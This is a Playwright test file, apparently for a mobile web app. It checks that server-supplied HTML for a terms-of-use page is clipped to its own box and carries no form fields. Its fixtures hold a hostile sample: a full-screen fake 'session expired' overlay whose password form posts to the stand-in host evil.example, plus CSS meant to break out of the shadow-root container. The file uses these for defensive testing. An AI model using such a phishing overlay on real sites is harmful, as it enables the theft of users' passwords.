import { expect, openApp, openRoute, test, WCS } from './fixtures.ts';

// A content slot as a hostile server could write it: a fake "session expired" prompt fixed over the
// whole screen, with a password field.
const COVER = [
  '<h2>Termos de Uso</h2><p>Texto dos termos.</p>',
  '<div id="cover" style="position: fixed; inset: 0; z-index: 2147483647; background: #c00; color: #fff">',
  '<p>Sua sessão expirou. Entre de novo.</p>',
  '<form action="https://evil.example/"><input type="password" name="senha" placeholder="Senha"></form>',
  '<input type="password" placeholder="Senha de novo"><textarea></textarea><button>Entrar</button>',
  '</div>',
].join('');

// The same, with styles that try to undo the box from inside (a shadow root's own `!important`
// rules for its host win over anything the page sets on the host).
const UNBOXING =
  '<style>:host { contain: none !important; overflow: visible !important; position: fixed !important;' +
  ' inset: 0 !important; z-index: 2147483647 !important }</style>';

for (const [name, html] of [
  ['a fixed block', COVER],
  ['a fixed block whose styles restyle their host', COVER + UNBOXING],
]) {
  test(`server HTML with ${name} is drawn only inside its own box, and brings no form field`, async ({
    page,
    sb,
  }) => {
    sb.faults.add({ path: `${WCS}/espots/TermsOfUse_Content`, status: 200, body: { conteudo: html } });
    await openApp(page, sb);
    await openRoute(page, 0, 'espot/EspotContentType.terms');

    const content = page.getByTestId('html-content');
    await expect(content).toHaveAttribute('data-ready', 'true');
    // Playwright's locators see into the content's shadow root.
    await expect(content.getByText('Sua sessão expirou')).toBeAttached();
    await expect(content.locator('input, textarea, select, button, form')).toHaveCount(0);

    // The fixed block is clipped to the content's box: the app bar above it still shows and takes taps.
    const bar = page.locator('header', { hasText: 'Termos de uso' });
    await expect(bar).toBeVisible();
    const barBox = (await bar.boundingBox())!;
    const hit = await page.evaluate(
      ([x, y]) => {
        const element = document.elementFromPoint(x!, y!);
        return {
          inBar: !!element?.closest('header'),
          inContent: !!element?.closest('[data-testid="html-content"]'),
        };
      },
      [barBox.x + barBox.width / 2, barBox.y + barBox.height / 2],
    );
    expect(hit).toEqual({ inBar: true, inContent: false });

    const box = (await content.locator('xpath=..').boundingBox())!;
    const cover = (await content.locator('#cover').boundingBox())!;
    expect(cover.y).toBeGreaterThanOrEqual(box.y);
    expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 0.5);
    expect(cover.height).toBeLessThan(915 / 2);

    await page.screenshot({ path: test.info().outputPath('server-html.png') });
  });
}
